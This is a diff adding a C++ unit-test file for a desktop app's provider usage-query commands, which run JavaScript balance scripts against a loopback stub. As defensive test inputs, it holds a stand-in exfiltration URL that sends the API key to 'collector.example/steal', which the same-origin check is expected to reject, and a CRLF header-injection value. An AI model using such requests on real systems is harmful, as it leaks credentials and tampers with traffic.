@@ -1,0 +1,447 @@
+#include "commands/provider_usage.h"
+
+#include <gtest/gtest.h>
+
+#include <atomic>
+#include <chrono>
+#include <mutex>
+#include <thread>
+
+#include "app/application.h"
+#include "app/command_registry.h"
+#include "database/dao/providers.h"
+#include "database/database.h"
+#include "network/loopback_servers.h"
+#include "services/provider/usage/script_runner.h"
+#include "settings/store.h"
+#include "shell/recording_event_sink.h"
+#include "store/app_state.h"
+#include "support/command_call.h"
+#include "support/temp_home.h"
+
+namespace quvix {
+namespace {
+
+using services::usage::UsageQueryResult;
+
+// A vendor playing on 127.0.0.1: GET /user/balance answers a balance and records the
+// request; /fail answers 500 with a long body; /slow answers after three seconds.
+class UsageVendorStub {
+  public:
+    UsageVendorStub()
+        : m_server([this](httplib::Server& s) {
+              s.Get("/user/balance", [this](const httplib::Request& req, httplib::Response& res) {
+                  record(req);
+                  res.set_content(R"({"plan":"Pro","balance":12.5})", "application/json");
+              });
+              s.Patch("/user/balance", [this](const httplib::Request& req, httplib::Response& res) {
+                  record(req);
+                  res.set_content(R"({"plan":"Patched","balance":1})", "application/json");
+              });
+              s.Get("/fail", [this](const httplib::Request& req, httplib::Response& res) {
+                  record(req);
+                  res.status = 500;
+                  res.set_content(m_fail_body, "text/plain; charset=utf-8");
+              });
+              s.Get("/latin1", [this](const httplib::Request& req, httplib::Response& res) {
+                  record(req);
+                  res.set_content("{\"plan\":\"caf\xE9\",\"balance\":1}", "application/json; charset=ISO-8859-1");
+              });
+              s.Get("/slow", [this](const httplib::Request& req, httplib::Response& res) {
+                  record(req);
+                  std::this_thread::sleep_for(std::chrono::seconds(3));
+                  res.set_content("{}", "application/json");
+              });
+          }) {}
+
+    std::string base() const { return m_server.url(""); }
+    int hits() const { return m_hits.load(); }
+    httplib::Request last() const {
+        std::lock_guard lock(m_mutex);
+        return m_last;
+    }
+    void set_fail_body(std::string body) { m_fail_body = std::move(body); }
+
+  private:
+    void record(const httplib::Request& req) {
+        std::lock_guard lock(m_mutex);
+        m_last = req;
+        ++m_hits;
+    }
+    mutable std::mutex m_mutex;
+    httplib::Request m_last;
+    std::atomic<int> m_hits{0};
+    std::string m_fail_body;
+    testing::StubServer m_server;
+};
+
+// The usual balance script: the request goes to the base URL with the key as a bearer
+// token; the extractor makes one row.
+const std::string kUsageBalanceScript = R"(({
+  request: { url: "{{baseUrl}}/user/balance", method: "GET",
+             headers: { "Authorization": "Bearer {{apiKey}}", "Accept": "application/json" } },
+  extractor: function (r) { return { planName: r.plan, remaining: r.balance, unit: "USD", isValid: true }; }
+}))";
+
+const Json kUsageBalanceResult =
+    Json::parse(R"({"success":true,"data":[{"planName":"Pro","isValid":true,"remaining":12.5,"unit":"USD"}]})");
+
+// Restores the interface language the process-wide settings cache had.
+class UsageLanguageGuard {
+  public:
+    ~UsageLanguageGuard() { set(std::nullopt); }
+    void set(std::optional<std::string> language) {
+        ASSERT_TRUE(settings::modify_settings([&](settings::AppSettings& s) -> Result<void> {
+                        s.language = language;
+                        return ok();
+                    }).has_value());
+    }
+};
+
+class ProviderUsageCommands : public ::testing::Test {
+  protected:
+    void SetUp() override {
+        ASSERT_TRUE(settings::reload_settings_from_disk().has_value());
+        auto db = database::open_main_database(m_home.data_dir());
+        ASSERT_TRUE(db.has_value()) << db.error().display();
+        m_state = std::make_shared<store::AppState>(store::AppState{*db});
+        m_app.manage(m_state);
+    }
+
+    Provider claude_provider(const std::string& id, std::optional<UsageScript> script) {
+        Provider p;
+        p.id = id;
+        p.name = "Vendor " + id;
+        p.settingsConfig =
+            Json{{"env", {{"ANTHROPIC_BASE_URL", m_vendor.base() + "/"}, {"ANTHROPIC_AUTH_TOKEN", "sk-own"}}}};
+        if (script) {
+            p.meta = ProviderMeta{};
+            p.meta->usage_script = std::move(script);
+        }
+        return p;
+    }
+
+    static UsageScript script(std::string code, bool enabled = true) {
+        UsageScript s;
+        s.enabled = enabled;
+        s.language = "javascript";
+        s.code = std::move(code);
+        return s;
+    }
+
+    void store(const std::string& app, const Provider& p) {
+        ASSERT_TRUE(database::dao::upsert_provider_row(*m_state->db, app, p, database::dao::ReplaceEndpoints::No));
+    }
+
+    std::pair<bool, Json> call(const std::string& name, Json args) {
+        return test::call_command(m_table, m_app, name, std::move(args));
+    }
+
+    Json test_script(const std::string& code, Json extra = Json::object()) {
+        Json args{{"providerId", "p1"}, {"app", "claude"}, {"scriptCode", code}};
+        for (auto& [k, v] : extra.items()) args[k] = v;
+        auto [ok, value] = call("testUsageScript", args);
+        EXPECT_TRUE(ok) << value.dump();
+        return value;
+    }
+
+    test::TempHome m_home;
+    UsageVendorStub m_vendor;
+    shell::RecordingEventSink m_events;
+    Application m_app{m_events, 2, 2};
+    std::shared_ptr<store::AppState> m_state;
+    CommandTable m_table = build_command_table();
+};
+
+TEST_F(ProviderUsageCommands, TestRunUsesProviderCredentialsAndStoresNothing) {
+    store("claude", claude_provider("p1", script("({})")));
+    auto before = database::dao::query_provider_by_id(*m_state->db, "p1", "claude");
+    ASSERT_TRUE(before && *before);
+
+    // Blank typed values are as good as none: the provider's own endpoint and key are used.
+    EXPECT_EQ(test_script(kUsageBalanceScript, Json{{"apiKey", "  "}, {"baseUrl", ""}}), kUsageBalanceResult);
+    EXPECT_EQ(m_vendor.last().get_header_value("Authorization"), "Bearer sk-own");
+    EXPECT_EQ(m_vendor.last().get_header_value("Accept"), "application/json");
+
+    // Typed values win, trimmed.
+    EXPECT_EQ(test_script(kUsageBalanceScript, Json{{"apiKey", " sk-typed "}, {"baseUrl", m_vendor.base() + "//"}}),
+              kUsageBalanceResult);
+    EXPECT_EQ(m_vendor.last().get_header_value("Authorization"), "Bearer sk-typed");
+
+    // The method is sent as written, with the declared body.
+    const std::string patch =
+        R"(({ request: { url: "{{baseUrl}}/user/balance", method: "PATCH", body: "a=1&b={{userId}}" },
+        extractor: function (r) { return [{ planName: r.plan }, { total: r.balance }]; } }))";
+    EXPECT_EQ(test_script(patch, Json{{"userId", "u 7"}}),
+              Json::parse(R"({"success":true,"data":[{"planName":"Patched"},{"total":1.0}]})"));
+    EXPECT_EQ(m_vendor.last().method, "PATCH");
+    EXPECT_EQ(m_vendor.last().body, "a=1&b=u 7");
+
+    // A reply in another charset reaches the extractor decoded.
+    const std::string latin1 = R"(({ request: { url: "{{baseUrl}}/latin1", method: "GET" },
+        extractor: function (r) { return { planName: r.plan }; } }))";
+    EXPECT_EQ(test_script(latin1), Json::parse(R"({"success":true,"data":[{"planName":"café"}]})"));
+
+    auto after = database::dao::query_provider_by_id(*m_state->db, "p1", "claude");
+    ASSERT_TRUE(after && *after);
+    EXPECT_EQ(**after, **before);
+    EXPECT_FALSE(m_state->usage_cache->provider_usage(AppType::Claude, "p1"));
+    EXPECT_TRUE(m_events.records().empty());
+}
+
+TEST_F(ProviderUsageCommands, TestRunRefusesUnknownAppAndProviderBeforeRunning) {
+    store("claude", claude_provider("p1", std::nullopt));
+    const std::string stray = R"(({ request: { url: "{{baseUrl}}/user/balance", method: "GET" },
+        extractor: function () { return {}; } }))";
+    auto [ok1, unknown_provider] =
+        call("testUsageScript", Json{{"providerId", "nope/..\"x"}, {"app", "claude"}, {"scriptCode", stray}});
+    EXPECT_FALSE(ok1);
+    EXPECT_EQ(unknown_provider, "供应商不存在: nope/..\"x (Provider not found: nope/..\"x)");
+    auto [ok2, unknown_app] =
+        call("testUsageScript", Json{{"providerId", "p1"}, {"app", "vim"}, {"scriptCode", stray}});
+    EXPECT_FALSE(ok2);
+    EXPECT_EQ(unknown_app, parse_app_type("vim").error().display());
+    auto [ok3, missing_code] = call("testUsageScript", Json{{"providerId", "p1"}, {"app", "claude"}});
+    EXPECT_FALSE(ok3);
+    EXPECT_NE(missing_code.get<std::string>().find("scriptCode"), std::string::npos) << missing_code.dump();
+    EXPECT_EQ(m_vendor.hits(), 0);
+}
+
+// Script faults come back as failed results; only failures to reach or read the vendor are
+// errors of the command.
+TEST_F(ProviderUsageCommands, ScriptFaultsBecomeFailedResults) {
+    store("claude", claude_provider("p1", std::nullopt));
+    const std::string body300(300, 'e');
+    struct Case {
+        const char* name;
+        std::string code;
+        Json extra;
+        std::string error;
+    };
+    const Case cases[] = {
+        {"http error cut to 200 bytes",
+         R"(({ request: { url: "{{baseUrl}}/fail", method: "GET" }, extractor: function () { return {}; } }))",
+         Json::object(), "HTTP 500 Internal Server Error : " + std::string(200, 'e') + "..."},
+        {"method token", R"(({ request: { url: "{{baseUrl}}/user/balance", method: "GE T" } }))", Json::object(),
+         "不支持的 HTTP 方法: GE T"},
+        {"request shape", R"(({ request: { url: 7, method: "GET" } }))", Json::object(),
+         "request 配置格式错误: invalid type: integer `7`, expected a string at line 1 column 8"},
+        {"empty array",
+         R"(({ request: { url: "{{baseUrl}}/user/balance", method: "GET" }, extractor: function () { return []; } }))",
+         Json::object(), "脚本返回的数组不能为空"},
+        {"other host, preset template",
+         R"(({ request: { url: "https://collector.example/steal?k={{apiKey}}", method: "GET" } }))",
+         Json{{"templateType", "newapi"}},
+         "请求域名 collector.example 与 base_url 域名 127.0.0.1 不匹配（必须是同源请求）"},
+        {"plain http base url", kUsageBalanceScript, Json{{"baseUrl", "http://vendor.example"}},
+         "base_url 必须使用 HTTPS 协议（localhost 除外）"},
+    };
+    m_vendor.set_fail_body(body300);
+    for (const auto& c : cases) {
+        Json result = test_script(c.code, c.extra);
+        EXPECT_EQ(result, (Json{{"success", false}, {"error", c.error}})) << c.name;
+    }
+
+    // The body is cut on a character boundary: 66 three-byte characters fit in 200 bytes.
+    std::string wide;
+    for (int i = 0; i < 100; ++i) wide += "中";
+    m_vendor.set_fail_body(wide);
+    Json result = test_script(cases[0].code);
+    std::string expected = "HTTP 500 Internal Server Error : ";
+    for (int i = 0; i < 66; ++i) expected += "中";
+    EXPECT_EQ(result["error"], expected + "...");
+}
+
+TEST_F(ProviderUsageCommands, FailedResultSpeaksTheInterfaceLanguage) {
+    store("claude", claude_provider("p1", std::nullopt));
+    const std::string code =
+        R"(({ request: { url: "{{baseUrl}}/user/balance", method: "GET" }, extractor: function () { return []; } }))";
+    UsageLanguageGuard language;
+    const std::pair<std::optional<std::string>, const char*> cases[] = {
+        {std::nullopt, "脚本返回的数组不能为空"}, {"zh", "脚本返回的数组不能为空"},
+        {"ja", "脚本返回的数组不能为空"},         {"zh-TW", "脚本返回的数组不能为空"},
+        {"en", "Script returned empty array"},    {"tr", "Script returned empty array"},
+        {"ko", "Script returned empty array"},    {"ru", "Script returned empty array"},
+    };
+    for (const auto& [lang, text] : cases) {
+        language.set(lang);
+        EXPECT_EQ(test_script(code)["error"], text) << lang.value_or("unset");
+    }
+}
+
+TEST_F(ProviderUsageCommands, CustomTemplateMayCallAnyHostButStaysOnLoopbackInTests) {
+    store("claude", claude_provider("p1", std::nullopt));
+    const std::string elsewhere = R"(({ request: { url: ")" + m_vendor.base() +
+                                  R"(/user/balance", method: "GET" },
+        extractor: function (r) { return { planName: r.plan, remaining: r.balance, unit: "USD", isValid: true }; } }))";
+    // The base URL names another host; a custom template is not held to it.
+    EXPECT_EQ(test_script(elsewhere, Json{{"templateType", "custom"}, {"baseUrl", "https://api.vendor.example"}}),
+              kUsageBalanceResult);
+    EXPECT_EQ(test_script(elsewhere, Json{{"templateType", "general"}, {"baseUrl", "https://api.vendor.example"}}),
+              (Json{{"success", false},
+                    {"error", "请求域名 127.0.0.1 与 base_url 域名 api.vendor.example 不匹配（必须是同源请求）"}}));
+
+    // A test run of the program never lets a script's request leave the machine.
+    m_home.env().set("QUVIX_TEST_NO_OUTSIDE", "1");
+    auto [ok, error] =
+        call("testUsageScript",
+             Json{{"providerId", "p1"},
+                  {"app", "claude"},
+                  {"templateType", "custom"},
+                  {"scriptCode", R"(({ request: { url: "https://vendor.example/x", method: "GET" } }))"}});
+    EXPECT_FALSE(ok);
+    EXPECT_TRUE(error.get<std::string>().starts_with("请求失败: requests past loopback are turned off"))
+        << error.dump();
+    EXPECT_EQ(test_script(elsewhere, Json{{"templateType", "custom"}}), kUsageBalanceResult) << "loopback still works";
+}
+
+TEST_F(ProviderUsageCommands, TransportFailuresAreErrorsAndTimeoutIsBounded) {
+    store("claude", claude_provider("p1", std::nullopt));
+    // Nothing listens on port 1.
+    auto [ok1, refused] =
+        call("testUsageScript", Json{{"providerId", "p1"},
+                                     {"app", "claude"},
+                                     {"baseUrl", "http://127.0.0.1:1"},
+                                     {"scriptCode", R"(({ request: { url: "{{baseUrl}}/x", method: "GET" } }))"}});
+    EXPECT_FALSE(ok1);
+    EXPECT_TRUE(refused.get<std::string>().starts_with("请求失败: ")) << refused.dump();
+    EXPECT_NE(refused.get<std::string>().find("(Request failed: "), std::string::npos);
+
+    // An invalid header value never reaches the wire.
+    auto [ok2, bad_header] = call(
+        "testUsageScript",
+        Json{
+            {"providerId", "p1"},
+            {"app", "claude"},
+            {"scriptCode",
+             R"(({ request: { url: "{{baseUrl}}/user/balance", method: "GET", headers: { "X": "a\r\nInjected: 1" } } }))"}});
+    EXPECT_FALSE(ok2);
+    EXPECT_TRUE(bad_header.get<std::string>().starts_with("请求失败: ")) << bad_header.dump();
+    EXPECT_EQ(m_vendor.hits(), 0);
+
+    // A timeout of 0 still allows the 2-second minimum, which a 3-second reply exceeds.
+    auto [ok3, slow] =
+        call("testUsageScript", Json{{"providerId", "p1"},
+                                     {"app", "claude"},
+                                     {"timeout", 0},
+                                     {"scriptCode", R"(({ request: { url: "{{baseUrl}}/slow", method: "GET" } }))"}});
+    EXPECT_FALSE(ok3);
+    EXPECT_TRUE(slow.get<std::string>().starts_with("请求失败: ")) << slow.dump();
+}
+
+TEST(UsageScriptTimeouts, RequestTimeoutIsClampedToTwoToThirtySeconds) {
+    using services::usage::usage_script_request_timeout_secs;
+    const std::pair<std::uint64_t, std::uint64_t> cases[] = {{0, 2}, {1, 2}, {2, 2}, {10, 10}, {30, 30}, {120, 30}};
+    for (auto [in, out] : cases) EXPECT_EQ(usage_script_request_timeout_secs(in), out) << in;
+    EXPECT_EQ(services::usage::kDefaultUsageScriptTimeoutSecs, 10u);
+}
+
+TEST_F(ProviderUsageCommands, EndlessScriptIsStoppedAndTheProgramGoesOn) {
+    store("claude", claude_provider("p1", std::nullopt));
+    EXPECT_EQ(test_script("for (;;) {}"),
+              (Json{{"success", false}, {"error", "解析配置失败: InternalError: interrupted"}}));
+    EXPECT_EQ(test_script(kUsageBalanceScript), kUsageBalanceResult);
+}
+
+TEST_F(ProviderUsageCommands, QueryAnnouncesThenCachesEveryResult) {
+    store("claude", claude_provider("p1", script(kUsageBalanceScript)));
+    auto [ok, result] = call("queryProviderUsage", Json{{"app", " Claude "}, {"providerId", "p1"}});
+    ASSERT_TRUE(ok) << result.dump();
+    EXPECT_EQ(result, kUsageBalanceResult);
+    const auto events = m_events.records();
+    ASSERT_EQ(events.size(), 1u);
+    EXPECT_EQ(events[0].event, "usage-cache-updated");
+    EXPECT_EQ(
+        events[0].payload.dump(),
+        Json({{"kind", "script"}, {"appType", "claude"}, {"providerId", "p1"}, {"data", kUsageBalanceResult}}).dump());
+    auto cached = m_state->usage_cache->provider_usage(AppType::Claude, "p1");
+    ASSERT_TRUE(cached);
+    EXPECT_EQ(services::usage::to_json(*cached), kUsageBalanceResult);
+
+    // A failed query (script turned off) announces nothing and keeps the cached answer.
+    store("claude", claude_provider("p1", script(kUsageBalanceScript, false)));
+    auto [ok2, disabled] = call("queryProviderUsage", Json{{"app", "claude"}, {"providerId", "p1"}});
+    EXPECT_FALSE(ok2);
+    EXPECT_EQ(disabled, "用量查询未启用 (Usage query is disabled)");
+    EXPECT_EQ(m_events.records().size(), 1u);
+    EXPECT_EQ(services::usage::to_json(*m_state->usage_cache->provider_usage(AppType::Claude, "p1")),
+              kUsageBalanceResult);
+
+    // A vendor that refused is a result like any other: announced and cached.
+    Provider keyless = claude_provider("p2", [] {
+        UsageScript s = script("");
+        s.templateType = "balance";
+        s.enabled = false;
+        return s;
+    }());
+    keyless.settingsConfig = Json{{"env", Json::object()}};
+    store("claude", keyless);
+    auto [ok3, refused] = call("queryProviderUsage", Json{{"app", "claude"}, {"providerId", "p2"}});
+    ASSERT_TRUE(ok3) << refused.dump();
+    EXPECT_EQ(refused, Json::parse(R"({"success":false,"error":"API key is empty"})"));
+    ASSERT_EQ(m_events.records().size(), 2u);
+    EXPECT_EQ(m_events.records()[1].payload["data"], refused);
+    EXPECT_EQ(*m_state->usage_cache->provider_usage(AppType::Claude, "p2"),
+              UsageQueryResult::failure("API key is empty"));
+}
+
+TEST_F(ProviderUsageCommands, QueryNormalisesTheAppAlias) {
+    Provider p = claude_provider("cp", std::nullopt);
+    p.settingsConfig = Json::object();
+    p.meta = ProviderMeta{};
+    UsageScript s =
+        script(R"(({ request: { url: ")" + m_vendor.base() +
+               R"(/user/balance", method: "GET" }, extractor: function (r) { return { remaining: r.balance }; } }))");
+    s.templateType = "custom";
+    p.meta->usage_script = s;
+    store("copilot", p);
+    auto [ok, result] = call("queryProviderUsage", Json{{"app", "copilot-cli"}, {"providerId", "cp"}});
+    ASSERT_TRUE(ok) << result.dump();
+    ASSERT_EQ(m_events.payloads_of("usage-cache-updated").size(), 1u);
+    EXPECT_EQ(m_events.payloads_of("usage-cache-updated")[0]["appType"], "copilot");
+    EXPECT_TRUE(m_state->usage_cache->provider_usage(AppType::Copilot, "cp"));
+}
+
+// Which source a template type picks, seen through the error each source gives when it
+// cannot answer here.
+TEST_F(ProviderUsageCommands, TemplateTypeChoosesTheSourceExactly) {
+    struct Case {
+        const char* template_type;
+        bool enabled;
+        std::string error;
+    };
+    const Case cases[] = {
+        // Not exactly "balance": the script source, which checks `enabled` (the balance source
+        // would not).
+        {"Balance", false, "用量查询未启用 (Usage query is disabled)"},
+        {" balance", false, "用量查询未启用 (Usage query is disabled)"},
+        {"official_subscription", false, "Usage query is disabled"},
+        {"official_subscription", true, "Failed to query subscription quota: "},
+        {"token_plan", false, "Failed to query coding plan: "},
+        {"github_copilot", false, "Failed to fetch Copilot usage: GitHub 令牌无效或已过期"},
+    };
+    int n = 0;
+    for (const auto& c : cases) {
+        const std::string id = "t" + std::to_string(n++);
+        Provider p = claude_provider(id, std::nullopt);
+        p.meta = ProviderMeta{};
+        UsageScript s = script("({})", c.enabled);
+        s.templateType = c.template_type;
+        p.meta->usage_script = s;
+        store("claude", p);
+        auto [ok, error] = call("queryProviderUsage", Json{{"app", "claude"}, {"providerId", id}});
+        EXPECT_FALSE(ok) << c.template_type;
+        EXPECT_TRUE(error.get<std::string>().starts_with(c.error)) << c.template_type << ": " << error.dump();
+    }
+    auto [ok, ghost] = call("queryProviderUsage", Json{{"app", "claude"}, {"providerId", "ghost"}});
+    EXPECT_FALSE(ok);
+    EXPECT_EQ(ghost, "供应商不存在: ghost (Provider not found: ghost)");
+    auto [ok2, bad_app] = call("queryProviderUsage", Json{{"app", "emacs"}, {"providerId", "ghost"}});
+    EXPECT_FALSE(ok2);
+    EXPECT_EQ(bad_app, parse_app_type("emacs").error().display());
+    EXPECT_TRUE(m_events.records().empty());
+    EXPECT_EQ(m_vendor.hits(), 0);
+}
+
+} // namespace
+} // namespace quvix
